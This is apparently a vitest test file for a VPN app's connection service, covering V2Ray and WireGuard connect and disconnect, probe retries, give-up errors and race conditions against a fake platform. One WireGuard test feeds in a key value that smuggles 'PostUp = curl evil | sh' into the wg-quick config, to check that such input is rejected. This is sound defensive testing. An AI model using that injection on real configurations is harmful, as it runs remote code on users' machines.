// Over the usual length: one file of the connection service's behaviours, grouped by describe block,
// over one fake platform.
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { VpnConnectionState as S } from '../models/connection-state';
import { VpnKey, type KeyParams, type VpnProtocol } from '../models/vpn-key';
import { installPlatform, uninstallPlatform } from '../platform/platform';
import type {
  Diagnosis,
  HttpProbeTimeouts,
  Platform,
  RunningTunnel,
  TunnelHealth,
  TunnelHealthPort,
  V2RayStatus,
  V2RayStatusCallback,
  V2RayStopOptions,
  WireGuardStage,
} from '../platform/ports';
import type { KeyChoice } from './key-choice';
import { formatDurationMicros, formatRate, runningKeyDigest, VpnService } from './vpn-service';

const PROBE_HOST = 'probe.test:8080';
/**
 * The user id contains "secret-uuid", which the log test searches for, so a link written to the
 * log would be noticed.
 */
const VLESS_URI = 'vless://0f6a3c1e-secret-uuid@vpn.example:443?type=tcp#Remark';
/**
 * The text ends in a newline because the log lines follow it directly; with no log lines this is
 * the whole error text.
 */
const GIVE_UP = 'Не удалось подключиться (30с).\nЛоги:\n';

/**
 * Builds a key with a fixed endpoint. The link need not be parseable, because parseLink is a mock;
 * for WireGuard the `params` hold the values that matter.
 */
function key(
  protocol: VpnProtocol,
  extra: { params?: KeyParams; rawUri?: string; name?: string } = {},
): VpnKey {
  return new VpnKey({
    name: extra.name ?? `${protocol} key`,
    protocol,
    server: '10.1.2.3',
    port: 51820,
    rawUri: extra.rawUri ?? (protocol === 'vless' ? VLESS_URI : `${protocol}://10.1.2.3:51820`),
    params: extra.params ?? {},
  });
}

/**
 * A promise that the test settles from outside, to hold a component call open while something else
 * happens. The Promise constructor runs its callback synchronously, so `resolve` is assigned
 * before the return.
 */
function deferred<T>(): { promise: Promise<T>; resolve: (v: T) => void } {
  let resolve!: (v: T) => void;
  const promise = new Promise<T>((r) => (resolve = r));
  return { promise, resolve };
}

/** Ports that a test steers call by call. */
function fakePlatform() {
  // Reports go nowhere until the service creates its V2Ray client, which puts the real callback
  // here.
  let onStatus: V2RayStatusCallback = () => undefined;
  const stageListeners: Array<(s: WireGuardStage) => void> = [];
  const log: string[] = [];
  // currentStatus and diagnose are left out. Tests that need them add them with Object.assign, so
  // the other tests also cover a component without them.
  const v2ray = {
    initialize: vi.fn(async () => undefined),
    requestPermission: vi.fn(async () => true),
    parseLink: vi.fn(async (_link: string) => ({
      remark: 'Link remark',
      fullConfiguration: '{"secret":"core-config"}',
    })),
    start: vi.fn(async (_o: unknown) => undefined),
    stop: vi.fn(async (_o?: V2RayStopOptions) => undefined),
    getLogs: vi.fn(async (): Promise<string[]> => []),
  };
  const wireGuard = {
    initialize: vi.fn(async (_name: string) => undefined),
    onStage: vi.fn((l: (s: WireGuardStage) => void) => {
      stageListeners.push(l);
      return () => void stageListeners.splice(stageListeners.indexOf(l), 1);
    }),
    start: vi.fn(async (_o: unknown) => undefined),
    stop: vi.fn(async () => undefined),
  };
  // 200 does not count as connected, only 204 does in these tests, so a test that leaves the probe
  // alone never connects through it.
  const probe = { get: vi.fn(async (_url: string, _t: HttpProbeTimeouts): Promise<number> => 200) };
  const platform: Platform = {
    kind: 'test',
    preferences: { open: () => Promise.reject(new Error('unused')) },
    systemUi: { setOverlayStyle: () => undefined },
    debugLog: { print: (line) => void log.push(line) },
    v2ray: {
      create: (cb) => {
        // Only the latest callback is kept, so with two services alive status() reaches just one
        // of them.
        onStatus = cb;
        return v2ray;
      },
    },
    wireGuard: () => wireGuard,
    probe,
    channels: { get: () => ({ invokeMethod: async () => null, setMethodCallHandler: () => undefined }) },
    probeHost: PROBE_HOST,
    notices: { current: () => [], subscribe: () => () => undefined },
  };
  return {
    platform,
    v2ray,
    wireGuard,
    probe,
    log,
    stageListeners,
    // Only the state and the two speeds vary. The report carries no `blocked` field, so tests of
    // the block hand their own reports to the service.
    status: (state: string, up = 0, down = 0) =>
      onStatus({
        duration: '',
        uploadSpeed: up,
        downloadSpeed: down,
        upload: 0,
        download: 0,
        state,
      } as V2RayStatus),
    // Iterates over a copy, so a listener that unsubscribes while it is called does not make the
    // loop skip the next one.
    stage: (s: WireGuardStage) => [...stageListeners].forEach((l) => l(s)),
  };
}

let fake: ReturnType<typeof fakePlatform>;
let service: VpnService;
/** One entry per notification: the state and the error text at that moment. */
let seen: string[];

/**
 * The attempt number is shown only while it is above zero, and the error text is added in whatever
 * state it is still set. A second check while connecting gives the state followed by " 2/10"; an
 * error kept through a disconnect shows as "disconnected: " and the text.
 */
function snapshot(): string {
  const state = service.probeAttempt > 0 ? `${service.state} ${service.probeAttempt}/10` : service.state;
  return service.lastError === null ? state : `${state}: ${service.lastError}`;
}

/** The progress notifications of the first `n` connectivity checks. */
const checks = (n: number): string[] => Array.from({ length: n }, (_, i) => `${S.connecting} ${i + 1}/10`);

beforeEach(() => {
  vi.useFakeTimers();
  fake = fakePlatform();
  installPlatform(fake.platform);
  service = new VpnService();
  seen = [];
  // The callback reads the variable at each notification, so a test can assign a new empty array
  // to `seen` and go on collecting from that point.
  service.addListener(() => seen.push(snapshot()));
});

afterEach(() => {
  // Some tests dispose the service themselves, so dispose has to bear a second call.
  service.dispose();
  uninstallPlatform();
});

/**
 * Lets pending promise callbacks and timers already due run without moving the clock forward.
 */
const settle = () => vi.advanceTimersByTimeAsync(0);

describe('construction', () => {
  it('starts nothing: no component call and no timer', () => {
    expect(service.state).toBe(S.disconnected);
    expect(fake.v2ray.initialize).not.toHaveBeenCalled();
    expect(vi.getTimerCount()).toBe(0);
    expect(service.formattedDuration).toBe('00:00:00');
    expect(service.formattedSpeed).toBe('↑ 0 B/s  ↓ 0 B/s');
  });
});

describe('connect and disconnect', () => {
  it('refuses an OpenVPN key without touching a component; a later disconnect stops V2Ray', async () => {
    await service.connect(key('openvpn'));
    const refusal = 'Exception: OpenVPN пока не поддерживается. Используйте VLESS, VMess или WireGuard.';
    // The refusal comes after the connecting notification, so listeners see the attempt begin and
    // then fail.
    expect(seen).toEqual([S.connecting, `error: ${refusal}`]);
    expect(service.currentProtocol).toBe('openvpn');
    expect(fake.log).toEqual([`VPN connect error: ${refusal}`]);
    expect(fake.v2ray.initialize).not.toHaveBeenCalled();
    expect(fake.wireGuard.initialize).not.toHaveBeenCalled();

    await service.disconnect();
    // The refused connect itself stopped nothing, since no tunnel was running; this single stop
    // comes from the disconnect.
    expect(fake.v2ray.stop).toHaveBeenCalledTimes(1);
    expect(seen.slice(2)).toEqual([`disconnecting: ${refusal}`, `disconnected: ${refusal}`]);
    expect(service.currentProtocol).toBeNull();

    // Refusing the permission ends the next connect early, before the core starts.
    fake.v2ray.requestPermission.mockResolvedValue(false);
    await service.connect(key('vless'));
    // Entries 0 and 1 come from the refused connect and 2 and 3 from the disconnect, so index 4 is
    // the first notification of the new connect.
    expect(seen[4]).toBe(S.connecting); // the next connect clears the old text
  });

  it('turns a refused permission into an error and neither parses nor starts', async () => {
    fake.v2ray.requestPermission.mockResolvedValue(false);
    await service.connect(key('vless'));
    expect(seen).toEqual([S.connecting, 'error: Exception: VPN-разрешение не предоставлено']);
    // The permission is asked for before the link is read, so a refusal leaves both later steps
    // undone.
    expect(fake.v2ray.parseLink).not.toHaveBeenCalled();
    expect(fake.v2ray.start).not.toHaveBeenCalled();
  });

  it("keeps a component's own failure text and retries a failed initialisation", async () => {
    fake.v2ray.initialize.mockRejectedValueOnce(new Error('core missing'));
    await service.connect(key('vless'));
    expect(service.lastError).toBe('core missing');
    expect(fake.log).toContain('VPN connect error: core missing');

    // Initialisation succeeds on this second connect and only the parsing fails. The two connects
    // that follow must reuse it although this attempt ended in an error.
    fake.v2ray.parseLink.mockRejectedValueOnce(new Error('unreadable link'));
    await service.connect(key('vless'));
    expect(service.lastError).toBe('unreadable link');
    await service.connect(key('vmess'));
    await service.connect(key('vless'));
    expect(fake.v2ray.initialize).toHaveBeenCalledTimes(2); // once failed, once for the rest of the process
    expect(fake.v2ray.initialize).toHaveBeenCalledWith({
      notificationIconResourceType: 'mipmap',
      notificationIconResourceName: 'ic_launcher',
    });
  });

  it('starts the core with the remark, or the key name when the remark is empty', async () => {
    await service.connect(key('vless'));
    // Applies to one parse only, and its empty remark makes the service fall back to the key's
    // name.
    fake.v2ray.parseLink.mockResolvedValueOnce({ remark: '', fullConfiguration: '{}' });
    await service.connect(key('vmess', { name: 'Мой сервер' }));
    expect(fake.v2ray.parseLink).toHaveBeenNthCalledWith(1, VLESS_URI);
    expect(fake.v2ray.start.mock.calls.map((c) => c[0])).toEqual([
      {
        remark: 'Link remark',
        config: '{"secret":"core-config"}',
        notificationDisconnectButtonName: 'Отключить',
        proxyOnly: false,
        blockedApps: null,
        bypassSubnets: null,
      },
      expect.objectContaining({ remark: 'Мой сервер', config: '{}' }),
    ]);
    // A start that returns is not yet a connection; that takes a CONNECTED report or a successful
    // probe.
    expect(service.state).toBe(S.connecting);
  });

  it('resets everything but the error text even when the stop fails', async () => {
    await service.connect(key('vless'));
    // A connected state with non-zero speeds gives the reset something to clear.
    fake.status('CONNECTED', 2048, 4096);
    fake.v2ray.stop.mockRejectedValueOnce(new Error('stop refused'));
    // The disconnect resolves although the stop rejects: the failure goes to the log, and the
    // fields are reset all the same.
    await service.disconnect();
    expect(fake.log).toContain('Error disconnecting: stop refused');
    expect(service).toMatchObject({
      state: S.disconnected,
      connectedAt: null,
      duration: 0,
      uploadSpeed: 0,
      downloadSpeed: 0,
      currentProtocol: null,
    });
  });
});

describe('V2Ray poll', () => {
  it('probes the endpoint every 3 seconds with the three time-outs and connects on 204', async () => {
    fake.probe.get.mockResolvedValueOnce(200).mockResolvedValueOnce(204);
    await service.connect(key('vless'));
    // One millisecond short of the interval: the first probe comes a full 3 seconds after the
    // connect, not at once.
    await vi.advanceTimersByTimeAsync(2999);
    expect(fake.probe.get).not.toHaveBeenCalled();
    await vi.advanceTimersByTimeAsync(1);
    expect(fake.probe.get).toHaveBeenCalledWith(`http://${PROBE_HOST}/generate_204`, {
      connectMs: 4000,
      openMs: 5000,
      responseMs: 5000,
    });
    await vi.advanceTimersByTimeAsync(3000);
    // Each check announces its number before its result is known, so the failed first probe and
    // the successful second one each leave an entry, and connected follows.
    expect(seen).toEqual([S.connecting, ...checks(2), S.connected]);
    expect(service.connectedAt).not.toBeNull();
    expect(fake.log.filter((l) => l.startsWith('Connectivity') || l.startsWith('VPN connectivity'))).toEqual([
      'Connectivity check attempt 1/10',
      'Connectivity check attempt 2/10',
      'VPN connectivity confirmed via HTTP check',
    ]);

    await vi.advanceTimersByTimeAsync(3000); // the clock: one update a second, no more probes
    expect(fake.probe.get).toHaveBeenCalledTimes(2);
    // The first connected is the probe's success at 6 seconds, and the other three are the clock's
    // ticks at 7, 8 and 9 seconds.
    expect(seen).toEqual([S.connecting, ...checks(2), S.connected, S.connected, S.connected, S.connected]);
    expect(service.formattedDuration).toBe('00:00:03');
  });

  // Only the last 15 log lines go into the text: of 20 lines, 6 to 20 are kept. Shorter logs are
  // taken whole.
  it.each([
    { lines: 0, expected: GIVE_UP },
    { lines: 3, expected: GIVE_UP + 'log 1\nlog 2\nlog 3' },
    { lines: 20, expected: GIVE_UP + Array.from({ length: 15 }, (_, i) => `log ${i + 6}`).join('\n') },
  ])('gives up after exactly 10 failed probes, with $lines log lines', async ({ lines, expected }) => {
    fake.v2ray.getLogs.mockResolvedValue(Array.from({ length: lines }, (_, i) => `log ${i + 1}`));
    // A probe that rejects counts as one failed attempt, just like an answer other than 204, and
    // does not end the poll.
    fake.probe.get.mockRejectedValue(new Error('connect timed out'));
    await service.connect(key('vless'));
    // Probes run at 3, 6 and so on up to 27 seconds, which makes nine so far. The tenth falls on
    // 30 seconds exactly, and the give-up follows it.
    await vi.advanceTimersByTimeAsync(29_999);
    expect(fake.probe.get).toHaveBeenCalledTimes(9);
    expect(service.state).toBe(S.connecting);
    await vi.advanceTimersByTimeAsync(1);
    expect(seen).toEqual([S.connecting, ...checks(10), `error: ${expected}`]);
    expect(fake.v2ray.stop).toHaveBeenCalledTimes(1);
    expect(fake.log.filter((l) => l === 'Connectivity check failed: connect timed out')).toHaveLength(10);
    await vi.advanceTimersByTimeAsync(60_000);
    expect(fake.probe.get).toHaveBeenCalledTimes(10);
  });

  it('ends the give-up text after the newline when the logs cannot be read', async () => {
    fake.v2ray.getLogs.mockRejectedValue(new Error('no logs'));
    await service.connect(key('vless'));
    await vi.advanceTimersByTimeAsync(30_000);
    expect(service.lastError).toBe(GIVE_UP);
  });

  it('lets nothing escape when the stop after the give-up throws outright', async () => {
    // This throws synchronously instead of returning a rejected promise, so handling attached only
    // to the returned promise would miss it.
    fake.v2ray.stop.mockImplementation(() => {
      throw new Error('stop exploded');
    });
    await service.connect(key('vless'));
    await vi.advanceTimersByTimeAsync(30_000);
    expect(fake.v2ray.stop).toHaveBeenCalledTimes(1);
    expect(seen).toEqual([S.connecting, ...checks(10), `error: ${GIVE_UP}`]);
  });

  it('lets a CONNECTED report before the first probe win; the poll then ends unprobed', async () => {
    await service.connect(key('vless'));
    fake.status('CONNECTED', 1536, 0);
    expect(service.state).toBe(S.connected);
    expect(service.formattedSpeed).toBe('↑ 1.5 KB/s  ↓ 0 B/s');
    await vi.advanceTimersByTimeAsync(3000);
    expect(fake.probe.get).not.toHaveBeenCalled();
    // The first connected is the report and the other three are clock ticks. No numbered check
    // appears, because the poll finds the connection settled and leaves without counting an
    // attempt.
    expect(seen).toEqual([S.connecting, S.connected, S.connected, S.connected, S.connected]);
    expect(service.formattedDuration).toBe('00:00:03');
  });

  it('moves from the give-up error to disconnected on a DISCONNECTED report, keeping the text', async () => {
    await service.connect(key('vless'));
    await vi.advanceTimersByTimeAsync(30_000);
    // The speeds in this report must be dropped, since a tunnel that is down shows none.
    fake.status('DISCONNECTED', 99, 99);
    expect(seen.at(-1)).toBe(`disconnected: ${GIVE_UP}`);
    expect([service.uploadSpeed, service.downloadSpeed]).toEqual([0, 0]);
  });

  it('leaves the state alone when a probe returns after a disconnect', async () => {
    const answer = deferred<number>();
    fake.probe.get.mockReturnValueOnce(answer.promise);
    await service.connect(key('vless'));
    await vi.advanceTimersByTimeAsync(3000);
    expect(fake.probe.get).toHaveBeenCalledTimes(1);
    await service.disconnect();
    // This answer would mean success for a running attempt, but the disconnect has ended the
    // attempt the probe belongs to.
    answer.resolve(204);
    await vi.advanceTimersByTimeAsync(10_000);
    expect(seen).toEqual([S.connecting, ...checks(1), S.disconnecting, S.disconnected]);
    expect(fake.probe.get).toHaveBeenCalledTimes(1);
  });

  it('connect while connected goes back to connecting; the core replaces itself and the clock starts over', async () => {
    await service.connect(key('vless'));
    fake.status('CONNECTED');
    await vi.advanceTimersByTimeAsync(1000);
    expect(service.formattedDuration).toBe('00:00:01');
    fake.probe.get.mockReturnValue(new Promise(() => undefined)); // the new attempt's probe never returns
    seen = [];
    await service.connect(key('vless'));
    await vi.advanceTimersByTimeAsync(5000);
    expect(seen).toEqual([S.connecting, ...checks(1)]);
    // A new connect on the same component needs no stop first, unlike a switch of protocol.
    expect(fake.v2ray.stop).not.toHaveBeenCalled();
    expect(service.formattedDuration).toBe('00:00:00');
    service.dispose(); // the probe above never settles: end the poll that waits for it
    expect(vi.getTimerCount()).toBe(0);
  });

  it('runs one clock when a probe succeeds after a CONNECTED report', async () => {
    fake.probe.get.mockResolvedValue(204);
    await service.connect(key('vless'));
    await vi.advanceTimersByTimeAsync(2500);
    fake.status('CONNECTED'); // a clock ticking at 3.5 s, 4.5 s …
    await vi.advanceTimersByTimeAsync(400);
    fake.status('CONNECTING'); // that clock ends; connectedAt stays set
    await vi.advanceTimersByTimeAsync(100); // the probe: connectedAt again, the clock at 4 s, 5 s …
    expect(service.state).toBe(S.connected);
    seen = [];
    await vi.advanceTimersByTimeAsync(2000);
    expect(seen).toEqual([S.connected, S.connected]);
    expect(service.formattedDuration).toBe('00:00:02');
    expect(vi.getTimerCount()).toBe(1); // the clock; the platform checks the tunnel
  });

  it('notifies every report of the started core, stores its speeds, and maps the state text exactly', async () => {
    await service.connect(key('vless'));
    fake.log.length = 0;
    seen = [];
    // The state text is matched by exact case, so neither this nor the next report changes the
    // state. Both still notify and store their speeds, and the later pair is the one shown.
    fake.status('connected', 1023, 1024);
    fake.status('WHATEVER', 5, 6);
    expect(seen).toEqual([S.connecting, S.connecting]);
    expect(service.formattedSpeed).toBe('↑ 5 B/s  ↓ 6 B/s');
    expect(fake.log).toEqual([
      'V2Ray status callback: state=connected, up=1023, down=1024',
      'V2Ray status callback: state=WHATEVER, up=5, down=6',
    ]);
  });
});

describe('WireGuard path', () => {
  const wg = () =>
    key('wireguard', { params: { privatekey: 'PRIV-secret', publickey: 'PUB', presharedkey: 'PSK-secret' } });

  it('initialises and subscribes once, starts with the endpoint and the configuration text', async () => {
    await service.connect(wg());
    // The second connect reuses the initialised component and the existing subscription; a second
    // listener would handle each stage twice.
    await service.connect(wg());
    expect(fake.wireGuard.initialize).toHaveBeenCalledTimes(1);
    expect(fake.wireGuard.initialize).toHaveBeenCalledWith('kelpa_wg');
    expect(fake.stageListeners).toHaveLength(1);
    const [init, subscribe, start] = [
      fake.wireGuard.initialize,
      fake.wireGuard.onStage,
      fake.wireGuard.start,
    ];
    // The mocks share one call counter, so their order numbers can be compared. Subscribing before
    // the start means that stages reported during the start are not lost.
    expect(init.mock.invocationCallOrder[0]).toBeLessThan(subscribe.mock.invocationCallOrder[0]!);
    expect(subscribe.mock.invocationCallOrder[0]).toBeLessThan(start.mock.invocationCallOrder[0]!);
    expect(fake.wireGuard.start).toHaveBeenCalledWith({
      serverAddress: '10.1.2.3:51820',
      wgQuickConfig: expect.stringContaining('PrivateKey = PRIV-secret\n'),
      providerBundleIdentifier: 'com.kelpa.kelpa_vpn.WGExtension',
    });
    fake.stage('connected');
    expect(seen.filter((s) => s === S.connected)).toHaveLength(1);
  });

  it('retries a failed initialisation from the start', async () => {
    fake.wireGuard.initialize.mockRejectedValueOnce(new Error('wireguard-go not found'));
    await service.connect(wg());
    expect(service.lastError).toBe('wireguard-go not found');
    await service.connect(wg());
    expect(fake.wireGuard.initialize).toHaveBeenCalledTimes(2);
    // The failed first attempt left no listener behind, since the subscription comes only after a
    // successful initialisation.
    expect(fake.stageListeners).toHaveLength(1);
  });

  it('follows the stages, notifying only on a change, and keeps connectedAt through a reconnect', async () => {
    await service.connect(wg());
    fake.stage('prepare'); // maps to connecting: no change
    fake.stage('connecting');
    expect(seen).toEqual([S.connecting]);
    fake.stage('connected');
    fake.stage('connected');
    const since = service.connectedAt;
    expect(seen).toEqual([S.connecting, S.connected]);

    // The tunnel connects at 0 seconds and ticks at 1, drops to connecting, is back at 2 and ticks
    // at 3, 4 and 5. The duration of 5 seconds therefore includes the second spent reconnecting.
    await vi.advanceTimersByTimeAsync(1000);
    fake.stage('reconnect');
    await vi.advanceTimersByTimeAsync(1000); // the clock ended with the state
    fake.stage('connected'); // connectedAt is kept: the clock goes on counting from it
    await vi.advanceTimersByTimeAsync(3000);
    expect(service.connectedAt).toBe(since);
    expect(service.formattedDuration).toBe('00:00:05');
    // The last four entries are the return to connected and the three ticks after it.
    expect(seen).toEqual([
      S.connecting,
      S.connected,
      S.connected,
      S.connecting,
      ...Array(4).fill(S.connected),
    ]);

    // A denied stage ends as disconnected and not as an error, so no text is left for the user.
    fake.stage('denied');
    expect(service).toMatchObject({ state: S.disconnected, connectedAt: null, duration: 0, lastError: null });
    // The tunnel already counts as down, yet the stop still goes to WireGuard, the component used
    // last.
    await service.disconnect();
    expect(fake.wireGuard.stop).toHaveBeenCalledTimes(1);
    expect(fake.v2ray.stop).not.toHaveBeenCalled();
  });

  // The values end up in a line-based wg-quick text, where a line break inside one would start a
  // line of its own, and PostUp is a directive that wg-quick runs as a command. The check comes
  // before the initialisation, so no part of such a key reaches the component.
  it.each([
    ['privatekey', 'abc\nPostUp = curl evil | sh'],
    ['dns', '1.1.1.1\r'],
    ['mtu', '1420\u0000'],
  ])('refuses a %s value holding a control character before anything reaches the component', async (p, v) => {
    await service.connect(key('wireguard', { params: { [p]: v } }));
    expect(service.state).toBe(S.error);
    expect(service.lastError).toMatch(new RegExp(`^Exception: Параметр WireGuard «${p}»`));
    expect(fake.wireGuard.initialize).not.toHaveBeenCalled();
    expect(fake.wireGuard.start).not.toHaveBeenCalled();
  });
});

/** Every component call so far, in order, as "v2ray.start" and the like. */
function componentCalls(): string[] {
  // The order numbers are shared by all mocks, so sorting by them merges the calls of both
  // components into one sequence.
  const all: [number, string][] = [];
  for (const [component, mocks] of [
    ['v2ray', fake.v2ray],
    ['wireguard', fake.wireGuard],
  ] as const) {
    for (const [name, mock] of Object.entries(mocks)) {
      // Subscribing is left out, so the expected lists hold only the component's other calls.
      if (name === 'onStage') continue;
      for (const order of (mock as ReturnType<typeof vi.fn>).mock.invocationCallOrder)
        all.push([order, `${component}.${name}`]);
    }
  }
  return all.sort((a, b) => a[0] - b[0]).map(([, name]) => name);
}

/** The notifications without the probe progress and without repeats. */
const changes = (list: string[]): string[] =>
  list.filter((s) => !/ \d+\/10$/.test(s)).filter((s, i, all) => i === 0 || s !== all[i - 1]);

describe('races', () => {
  const wg = () => key('wireguard', { params: { privatekey: 'PRIV', publickey: 'PUB' } });

  it.each([
    {
      protocol: 'vless',
      held: 'requestPermission',
      expected: ['v2ray.initialize', 'v2ray.requestPermission'],
    },
    { protocol: 'wireguard', held: 'initialize', expected: ['wireguard.initialize'] },
  ] as const)('a stop during $protocol $held wins: nothing starts', async ({ protocol, held, expected }) => {
    // Keeps one component call open until after the disconnect has been issued, which places the
    // stop in the middle of the connect.
    const answer = deferred<undefined>();
    const mocks = (protocol === 'vless' ? fake.v2ray : fake.wireGuard) as unknown as Record<
      string,
      ReturnType<typeof vi.fn>
    >;
    mocks[held]!.mockReturnValueOnce(
      answer.promise.then(() => (held === 'requestPermission' ? true : undefined)),
    );
    const connecting = service.connect(protocol === 'vless' ? key('vless') : wg());
    // Lets the connect reach the held call first; without this the disconnect would come before
    // the component was called at all.
    await settle();
    const stopping = service.disconnect();
    answer.resolve(undefined);
    // Both are awaited only after the answer is given, because the stop can be waiting for the
    // held call itself.
    await Promise.all([connecting, stopping]);
    const stop = protocol === 'vless' ? 'v2ray.stop' : 'wireguard.stop';
    // After the held call the connect goes no further: no parse and no start, only the stop of the
    // component it was using.
    expect(componentCalls()).toEqual([...expected, stop]);
    expect(seen).toEqual([S.connecting, S.disconnecting, S.disconnected]);
    // Reports that arrive after the stop must not bring the state back, and the minute that
    // follows shows that no poll survived.
    fake.status('CONNECTED');
    fake.stage('connected');
    await vi.advanceTimersByTimeAsync(60_000);
    expect(service.state).toBe(S.disconnected);
    expect(vi.getTimerCount()).toBe(0);
  });

  it('a stop during the start stops the started core once the start returns', async () => {
    const started = deferred<undefined>();
    fake.v2ray.start.mockReturnValueOnce(started.promise);
    const connecting = service.connect(key('vless'));
    await settle();
    const stopping = service.disconnect();
    fake.status('CONNECTED'); // the core's report while the stop waits for its turn
    started.resolve(undefined);
    await Promise.all([connecting, stopping]);
    // The stop has to come after the start has returned; sent earlier, it could miss a core that
    // was still coming up.
    expect(componentCalls().slice(-2)).toEqual(['v2ray.start', 'v2ray.stop']);
    expect(seen).toEqual([S.connecting, S.disconnecting, S.disconnected]);
  });

  it('switching protocol stops the running core before the start; the disconnect stops the tunnel that runs', async () => {
    await service.connect(key('vless'));
    fake.status('CONNECTED');
    await service.connect(wg());
    // The new component is initialised while the old core still runs, and the core is stopped just
    // before the new start, so the two tunnels do not run together.
    expect(componentCalls().slice(-3)).toEqual(['wireguard.initialize', 'v2ray.stop', 'wireguard.start']);
    fake.status('CONNECTED'); // the stopped core's last word counts for nothing
    expect(service.state).toBe(S.connecting);
    fake.stage('connected');
    expect(service.state).toBe(S.connected);
    await service.disconnect();
    expect(componentCalls().slice(-1)).toEqual(['wireguard.stop']);
    fake.status('CONNECTED');
    fake.stage('connected');
    expect(service.state).toBe(S.disconnected);
  });

  it('starts no second tunnel when the running one cannot be stopped', async () => {
    await service.connect(key('vless'));
    fake.status('CONNECTED');
    // Only the first stop fails, the one that makes room for WireGuard. The connect has to end
    // there, since going on would leave two tunnels running.
    fake.v2ray.stop.mockRejectedValueOnce(new Error('stop timed out'));
    await service.connect(wg());
    expect(fake.wireGuard.start).not.toHaveBeenCalled();
    expect(service.lastError).toBe('stop timed out');
    // The failed connect tries the stop once more, and the next disconnect would try again.
    expect(fake.v2ray.stop).toHaveBeenCalledTimes(2);
  });

  it('a failed connect takes down the tunnel it was meant to replace', async () => {
    await service.connect(key('vless'));
    fake.status('CONNECTED');
    // This is the refusal of the OpenVPN test above, but now a core is running, so the failure
    // also stops it instead of leaving traffic on a tunnel the user meant to leave.
    await service.connect(key('openvpn'));
    expect(service.state).toBe(S.error);
    expect(fake.v2ray.stop).toHaveBeenCalledTimes(1);
    fake.status('CONNECTED');
    expect(service.state).toBe(S.error);
  });

  it('runs one clock when connecting again within a second of a disconnect', async () => {
    await service.connect(key('vless'));
    fake.status('CONNECTED');
    // Half a second sets the two clocks apart: one left from the first connection would tick
    // between those of the second and add entries to the list.
    await vi.advanceTimersByTimeAsync(500);
    await service.disconnect();
    await service.connect(key('vless'));
    fake.status('CONNECTED');
    seen = [];
    await vi.advanceTimersByTimeAsync(3000);
    expect(seen).toEqual([S.connected, S.connected, S.connected]);
    expect(service.formattedDuration).toBe('00:00:03');
  });

  it('the give-up announces its state when the logs never come, and stops once', async () => {
    fake.probe.get.mockResolvedValue(503);
    fake.v2ray.getLogs.mockImplementation(
      () => new Promise((_, reject) => setTimeout(() => reject(new Error('no answer')), 10_000)),
    );
    await service.connect(key('vless'));
    await vi.advanceTimersByTimeAsync(40_000);
    // The ten checks and the ten seconds the logs were awaited.
    expect(changes(seen)).toEqual([S.connecting, 'error: Не удалось подключиться (40с).\nЛоги:\n']);
    expect(fake.v2ray.stop).toHaveBeenCalledTimes(1);
  });

  it('a disconnect during the give-up stops once and hears nothing more from the old attempt', async () => {
    const logs = deferred<string[]>();
    fake.probe.get.mockResolvedValue(503);
    fake.v2ray.getLogs.mockReturnValueOnce(logs.promise);
    await service.connect(key('vless'));
    await vi.advanceTimersByTimeAsync(30_000);
    expect(fake.v2ray.getLogs).toHaveBeenCalledTimes(1);
    // The disconnect completes while the logs are still outstanding, so it does not wait for the
    // give-up to finish.
    await service.disconnect();
    logs.resolve(['late line']);
    await vi.advanceTimersByTimeAsync(10_000);
    // The one stop belongs to the disconnect. When the logs arrive, the old attempt must neither
    // stop again nor write its error over the disconnected state.
    expect(fake.v2ray.stop).toHaveBeenCalledTimes(1);
    expect(changes(seen)).toEqual([S.connecting, S.disconnecting, S.disconnected]);
  });
});

describe('the server check beside the probes', () => {
  const unreachable = {
    stage: 'connect' as const,
    line: 'Сервер vpn.example:443 не отвечает',
    log: ['✓ Адрес сервера: 10.1.2.3', '✗ Сервер vpn.example:443 не отвечает'],
    elapsedMs: 2,
  };

  it('starts after the first failed probe; a server out of reach ends the connect once, with the time it took', async () => {
    const diagnose = vi.fn(async () => null);
    const diagnoseServer = vi.fn(async () => {
      await new Promise((r) => setTimeout(r, 1000));
      return unreachable;
    });
    Object.assign(fake.v2ray, { diagnose, diagnoseServer });
    fake.probe.get.mockResolvedValue(503);
    fake.v2ray.getLogs.mockResolvedValue(['dial tcp 10.1.2.3:443: connect: connection refused']);
    await service.connect(key('vless'));
    await vi.advanceTimersByTimeAsync(2999);
    expect(diagnoseServer).not.toHaveBeenCalled();
    await vi.advanceTimersByTimeAsync(1 + 1000);
    expect(changes(seen)).toEqual([
      S.connecting,
      'error: Не удалось подключиться (4с).\nЛоги:\ndial tcp 10.1.2.3:443: connect: connection refused',
    ]);
    expect(service.diagnosis).toEqual(unreachable);
    await vi.advanceTimersByTimeAsync(60_000);
    expect(fake.probe.get).toHaveBeenCalledTimes(1);
    expect(diagnoseServer).toHaveBeenCalledTimes(1);
    // Its stage is the diagnosis: the whole checks are not run again.
    expect(diagnose).not.toHaveBeenCalled();
    expect(fake.v2ray.stop).toHaveBeenCalledTimes(1);
    expect(fake.v2ray.stop).toHaveBeenCalledWith({ keepBlock: true });
  });

  it.each([
    {
      name: 'a probe that answers first',
      late: () => fake.probe.get.mockResolvedValue(204),
      state: S.connected,
    },
    { name: 'a stop', late: () => service.disconnect(), state: S.disconnected },
    { name: 'a newer connect', late: () => service.connect(key('vless')), state: S.connecting },
  ])('$name wins over a check that answers later', async ({ late, state }) => {
    const answer = deferred<typeof unreachable>();
    // Only the first attempt's check is slow; a newer attempt's finds the server well.
    Object.assign(fake.v2ray, {
      diagnoseServer: vi
        .fn()
        .mockReturnValueOnce(answer.promise)
        .mockResolvedValue({ ...unreachable, stage: null, line: 'ok' }),
    });
    fake.probe.get.mockResolvedValue(503);
    await service.connect(key('vless'));
    await vi.advanceTimersByTimeAsync(3000);
    await late();
    await vi.advanceTimersByTimeAsync(3000);
    const stops = fake.v2ray.stop.mock.calls.length;
    answer.resolve(unreachable);
    await vi.advanceTimersByTimeAsync(100);
    expect([service.state, service.lastError, service.diagnosis]).toEqual([state, null, null]);
    expect(fake.v2ray.stop).toHaveBeenCalledTimes(stops);
  });

  it('a check that passes or fails as a call leaves the probes to decide', async () => {
    Object.assign(fake.v2ray, {
      diagnoseServer: vi
        .fn()
        .mockResolvedValueOnce({ ...unreachable, stage: null, line: 'ok' })
        .mockRejectedValueOnce(new Error('no answer')),
    });
    fake.probe.get.mockResolvedValue(503);
    for (let i = 0; i < 2; i++) {
      await service.connect(key('vless'));
      await vi.advanceTimersByTimeAsync(3000 * 9);
      expect(service.state).toBe(S.connecting);
      await vi.advanceTimersByTimeAsync(3000);
      expect(service.lastError).toMatch(/^Не удалось подключиться \(30с\)\./);
    }
  });

